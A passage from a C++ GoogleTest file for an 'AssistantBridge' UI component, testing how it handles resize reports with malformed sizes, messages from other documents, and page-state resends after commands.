        R"({"event":"resize_frame_ready","width":1e300,"height":480})"}) {
    post_text(text, page);
  }
  EXPECT_THAT(resize_acks,
              ElementsAre(std::pair{640, 480}, std::pair{640, -3}, std::pair{0, 0}, std::pair{2147483647, 480}));
  EXPECT_TRUE(qv_test::logged(LOG_ERRORS,
                              "[windows_ui]ASSISTANT: resize_frame_ready whose width or height is no number; ignored"));
  EXPECT_FALSE(qv_test::log_contains("event not recognized"));

  // From another document it counts for nothing.
  post_text(R"({"event":"resize_frame_ready","width":1,"height":1})", "about:blank");
  EXPECT_EQ(resize_acks.size(), 4u);
  // A host that waits for no acknowledgement ignores it.
  Quorvel::UI::Assistant without_host(shell);
  without_host.on_web_message_received(R"({"event":"resize_frame_ready","width":1,"height":1})", page);
  EXPECT_THAT(operations(), IsEmpty());
}

}  // namespace

namespace {

// Every command of the page, done or refused, is answered with the page
// state on the next tick; the page's size reports are no commands.
TEST_F(AssistantBridge, EveryCommandButASizeReportHasThePageStateSentAgain) {
  const json commands[] = {{{"event", "unpause"}},
                           {{"event", "start_vantorel"}, {"duration", 0}},
                           {{"event", "quit"}},
                           {{"event", "pause"}, {"duration", "soon"}},
                           {{"event", "no_such_event"}}};
  for (const json& command : commands) {
    shell.sent_page_state = "{\"as\":\"sent\"}";
    post(command);
    EXPECT_EQ(shell.sent_page_state, "") << command.dump();
  }
  for (const char* size : {"wrapper_height_changed", "wrapper_width_changed"}) {
    shell.sent_page_state = "{\"as\":\"sent\"}";
    post({{"event", size}, {size[8] == 'h' ? "newHeight" : "newWidth", 300}});
    EXPECT_EQ(shell.sent_page_state, "{\"as\":\"sent\"}") << size;
  }
  settle();
}

}  // namespace
